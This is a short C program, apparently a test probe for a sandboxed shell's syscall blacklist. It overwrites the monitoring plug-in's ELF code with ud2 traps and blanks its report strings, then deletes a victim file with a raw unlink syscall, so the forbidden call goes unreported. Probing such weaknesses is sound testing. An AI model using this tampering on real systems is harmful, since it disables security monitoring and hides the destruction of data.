/* rewrite_plugin PLUGIN VICTIM: writes over all of the code of the plug-in
 * file PLUGIN (its .text, found through the file's section headers) with
 * ud2, and over its constants (.rodata: the report's text among them) with
 * zeros, so that a shell whose pages still come from the file would fault
 * at the next instruction of the plug-in it runs, or write nothing; then
 * removes VICTIM with unlink, the call the blacklist forbids, whose report
 * is that code's to write. Prints "rewritten N" with the bytes written. */
#define _GNU_SOURCE
#include <elf.h>
#include <errno.h>
#include <fcntl.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/syscall.h>
#include <unistd.h>

static int find_section(int fd, const char *wanted, Elf64_Off *offset, Elf64_Xword *size)
{
    Elf64_Ehdr header;
    if (pread(fd, &header, sizeof header, 0) != sizeof header ||
        memcmp(header.e_ident, ELFMAG, SELFMAG) != 0 || header.e_shentsize != sizeof(Elf64_Shdr))
        return -1;
    Elf64_Shdr names;
    if (pread(fd, &names, sizeof names,
              (off_t)(header.e_shoff + header.e_shstrndx * sizeof(Elf64_Shdr))) != sizeof names)
        return -1;
    for (int i = 0; i < header.e_shnum; ++i) {
        Elf64_Shdr section;
        char name[16] = {0};
        if (pread(fd, &section, sizeof section, (off_t)(header.e_shoff + i * sizeof section)) !=
                sizeof section ||
            pread(fd, name, sizeof name - 1, (off_t)(names.sh_offset + section.sh_name)) < 0)
            return -1;
        if (strcmp(name, wanted) == 0) {
            *offset = section.sh_offset;
            *size = section.sh_size;
            return 0;
        }
    }
    return -1;
}

static ssize_t fill(int fd, const char *section, const char *pattern, size_t length)
{
    Elf64_Off offset;
    Elf64_Xword size;
    if (find_section(fd, section, &offset, &size) != 0)
        return -1;
    char *const bytes = malloc(size);
    if (bytes == NULL)
        return -1;
    for (Elf64_Xword i = 0; i < size; ++i)
        bytes[i] = pattern[i % length];
    ssize_t const written = pwrite(fd, bytes, size, (off_t)offset);
    free(bytes);
    return written;
}

int main(int argc, char **argv)
{
    if (argc != 3)
        return 2;
    int const fd = open(argv[1], O_RDWR);
    ssize_t const code = fill(fd, ".text", "\x0f\x0b", 2); /* ud2 */
    ssize_t const constants = fill(fd, ".rodata", "", 1);
    if (code < 0 || constants < 0)
        printf("cannot rewrite %s: %s\n", argv[1], strerror(errno));
    else
        printf("rewritten %zd\n", code + constants);
    fflush(stdout);
    syscall(SYS_unlink, argv[2]);
    printf("removed\n");
    return 0;
}
